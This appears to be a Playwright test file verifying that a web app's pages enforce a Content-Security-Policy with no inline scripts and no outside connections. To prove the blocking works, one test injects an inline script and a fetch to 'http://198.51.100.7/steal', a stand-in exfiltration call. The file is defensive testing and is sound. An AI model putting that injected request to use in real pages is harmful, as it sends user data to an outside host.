// Every built page carries its security policy and runs under it without a violation: no inline
// script, no eval, connections only to the dealer's servers.

import { readdirSync } from "node:fs";
import { join } from "node:path";
import type { Page } from "@playwright/test";
import { ROOT } from "../profile/paths.ts";
import { expect, test } from "./fixtures.ts";

/** Records every policy violation of the page as "directive blocked-address". */
const watchViolations = async (page: Page): Promise<void> => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as any).__violations = seen;
    document.addEventListener("securitypolicyviolation", (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
};

const SCREENS = readdirSync(join(ROOT, "www"))
  .filter((f) => f.endsWith(".html"))
  .map((f) => f.replace(/\.html$/, ""));

test.describe("security policy", () => {
  for (const screen of SCREENS)
    test(`${screen} runs under its policy`, async ({ open }) => {
      // Through the live rate page first, as every launch does: it writes the server settings.
      const page = await open("index", { beforeLoad: watchViolations });
      await expect(page.locator("#gvData .prow").first()).toBeVisible();
      await page.goto(page.url().replace("index.html", `${screen}.html`));
      await page.waitForLoadState("load");
      await page.waitForTimeout(300);
      const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
      expect(policy).toContain("script-src 'self'");
      expect(await page.evaluate(() => (window as any).__violations)).toEqual([]);
    });

  test("an inline script put into the page does not run, and no request leaves for another host", async ({
    open,
  }) => {
    const page = await open("index", { beforeLoad: watchViolations });
    await expect(page.locator("#gvData .prow").first()).toBeVisible();
    await page.evaluate(() => {
      const s = document.createElement("script");
      s.textContent = "window.__inline = 1";
      document.body.append(s);
      return fetch("http://198.51.100.7/steal").catch(() => "blocked");
    });
    await page.waitForTimeout(200);
    expect(await page.evaluate(() => (window as any).__inline)).toBeUndefined();
    const blocked = (await page.evaluate(() => (window as any).__violations)) as string[];
    expect(blocked.some((v) => v.startsWith("script-src"))).toBe(true);
    expect(blocked.some((v) => v.startsWith("connect-src"))).toBe(true);
  });
});
